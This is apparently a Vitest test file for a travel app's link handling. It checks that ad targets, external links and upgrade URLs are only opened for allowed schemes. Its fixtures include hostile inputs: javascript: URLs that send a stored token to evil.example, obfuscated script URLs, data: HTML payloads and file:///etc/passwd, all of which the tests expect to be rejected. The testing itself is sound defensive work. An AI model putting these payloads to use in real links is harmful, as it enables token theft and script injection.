import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { GetRouter } from '@/router/getRouter';
import { openAdTarget } from '@/util/ads/adTarget';
import { linkKind } from './linkSchemes';
import { launchUrl, urlLauncher } from './urlLauncher';
import { browserUpgrade, startUpgradeDownload, upgrade } from './upgrade';

describe('links from outside', () => {
  const handed: string[] = [];
  beforeEach(() => {
    handed.length = 0;
    urlLauncher.clear();
    urlLauncher.setOpener((url) => (handed.push(url), true));
  });
  afterEach(() => urlLauncher.setOpener(null));

  it.each([
    ['https://m.lantuo-travel.com/a', 'web'],
    ['HTTP://example.com/', 'web'],
    ['tel:10086', 'phone'],
    ['sms:12306?body=666', 'phone'],
    ['alipays://platformapi/startapp?appId=1', 'phone'],
    ['weixin://wap/pay?prepayid=1', 'phone'],
    ['androidamap://navi?sourceApplication=amap&lat=1&lon=2&dev=0&style=2', 'phone'],
    ['baidumap://map/direction?destination=1,2&coord_type=bd09ll&mode=driving', 'phone'],
    ['javascript:alert(localStorage.token)', null],
    ['  JavaScript:alert(1)', null],
    ['java\tscr\nipt:alert(1)', null],
    ['\u0001javascript:alert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['vbscript:msgbox(1)', null],
    ['file:///etc/passwd', null],
    ['intent://scan/#Intent;scheme=zxing;end', null],
    ['market://details?id=x', null],
    ['/relative/path', null],
    ['', null],
  ])('%j is %s and is handed out only when allowed', (url, kind) => {
    expect(linkKind(url)).toBe(kind);
    launchUrl(url);
    expect(handed).toEqual(kind ? [url] : []);
    expect(urlLauncher.launched().map((l) => l.url)).toEqual(kind ? [url] : []);
  });

  it('drops values that are not text', () => {
    for (const v of [null, undefined, 1, {}, ['https://a.example']]) expect(linkKind(v)).toBeNull();
  });

  it.each([
    ['javascript:fetch("https://evil.example/?t="+localStorage.getItem("CapacitorStorage.token"))', []],
    ['data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', []],
    ['https://partner.example/offer', ['https://partner.example/offer']],
    ['weixin://dl/business/?t=abc', ['weixin://dl/business/?t=abc']],
  ])('an ad of another jump type with target %s is handed out as %j', async (adJumpUrl, expected) => {
    await openAdTarget({ adJumpType: 2, adJumpUrl });
    expect(handed).toEqual(expected);
  });

  it.each([
    ['/activity/spring?from=app', true],
    ['h5-advert-detail', true],
    ['https://m.lantuo-travel.com/act', true],
    ['javascript:fetch("https://evil.example/?t="+location.search)', false],
    [' JavaScript:alert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['tel:10086', false],
  ])('an in-app ad with target %s is sent to the redirect page: %s', async (adJumpUrl, opened) => {
    const navigate = vi.spyOn(GetRouter, 'navigateTo').mockResolvedValue(null as never);
    try {
      await openAdTarget({ adJumpType: 1, adJumpUrl, adTitle: '春季出行季' });
      const backUrls = navigate.mock.calls.map(([route, options]) => {
        const params = (options as { params: { backUrl: string } }).params;
        return [route, new URL(params.backUrl).searchParams.get('backurl')];
      });
      expect(backUrls).toEqual(opened ? [['/web', adJumpUrl]] : []);
      expect(handed).toEqual([]);
    } finally {
      navigate.mockRestore();
    }
  });

  it('never clicks a disallowed link in the app page, even with the browser opener', () => {
    urlLauncher.setOpener(null);
    const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => undefined);
    const open = vi.spyOn(window, 'open').mockImplementation(() => null);
    try {
      expect(launchUrl('javascript:alert(1)')).toBe(false);
      expect(click).not.toHaveBeenCalled();
      expect(launchUrl('tel:10086')).toBe(true);
      expect(click).toHaveBeenCalledTimes(1);
      expect(open).not.toHaveBeenCalled();
    } finally {
      click.mockRestore();
      open.mockRestore();
    }
  });

  it('an update package or market address that is not a web address is refused', async () => {
    const open = vi.spyOn(window, 'open').mockImplementation(() => null);
    const download = vi.fn(() => Promise.resolve('id-1'));
    upgrade.use({ ...browserUpgrade, download });
    try {
      await browserUpgrade.openUrl('javascript:alert(1)');
      expect(open).not.toHaveBeenCalled();
      expect(await browserUpgrade.canOpenUrl('javascript:alert(1)')).toBe(false);
      await expect(startUpgradeDownload('javascript:alert(1)', 'app.apk')).rejects.toThrow();
      expect(download).not.toHaveBeenCalled();
      await expect(startUpgradeDownload('https://static.lantuo-travel.com/app.apk', 'app.apk')).resolves.toBe('id-1');
      expect(download).toHaveBeenCalledWith('https://static.lantuo-travel.com/app.apk', 'app.apk');
    } finally {
      open.mockRestore();
      upgrade.reset();
    }
  });
});
